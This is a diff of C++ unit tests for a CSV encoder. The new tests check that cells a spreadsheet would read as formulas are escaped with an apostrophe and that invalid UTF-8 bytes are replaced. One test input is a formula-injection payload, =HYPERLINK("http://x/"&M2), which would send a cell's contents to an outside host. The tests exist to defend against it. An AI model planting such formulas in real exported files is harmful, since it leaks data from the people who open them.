@@ -294,8 +294,25 @@ TEST(Csv, ACellThatWouldBreakTheRecordIsQuoted)
         {{"say \"hi\""}, "\"say \"\"hi\"\"\""},
         {{"two\nlines", "cr\rhere"}, "\"two\nlines\",\"cr\rhere\""},
         {{"\"", ","}, "\"\"\"\",\",\""},
-        {{"—", "\xff\xfe name"}, "—,\xff\xfe name"}, // bytes pass through as they are
+        {{"a; b"}, "\"a; b\""}, // parted there by some spreadsheets
+        {{"—", "日本"}, "—,日本"},
         {{}, ""},
+    };
+    for (const auto& [cells, record] : cases)
+        EXPECT_EQ(core::CsvRecord(cells), record);
+}
+
+// What a spreadsheet would take for a formula is text, and the file is
+// UTF-8 whatever a name's bytes: both as the JSON and OWASP have it.
+TEST(Csv, NoCellIsAFormulaAndTheTextIsUtf8)
+{
+    const std::pair<std::vector<std::string>, std::string> cases[] = {
+        {{"=HYPERLINK(\"http://x/\"&M2)"}, "\"'=HYPERLINK(\"\"http://x/\"\"&M2)\""},
+        {{"+1", "-1.z64", "@SUM(A1)"}, "'+1,'-1.z64,'@SUM(A1)"},
+        {{"\tcmd", "\rcmd"}, "'\tcmd,\"'\rcmd\""},
+        {{"a=b", " =1", "'quoted"}, "a=b, =1,'quoted"}, // only a first character counts
+        {{"caf\xe9.z64", "\xff\xfe name"}, "caf\xEF\xBF\xBD.z64,\xEF\xBF\xBD\xEF\xBF\xBD name"},
+        {{"\xe9=x", "=\xe9"}, "\xEF\xBF\xBD=x,'=\xEF\xBF\xBD"},
     };
     for (const auto& [cells, record] : cases)
         EXPECT_EQ(core::CsvRecord(cells), record);
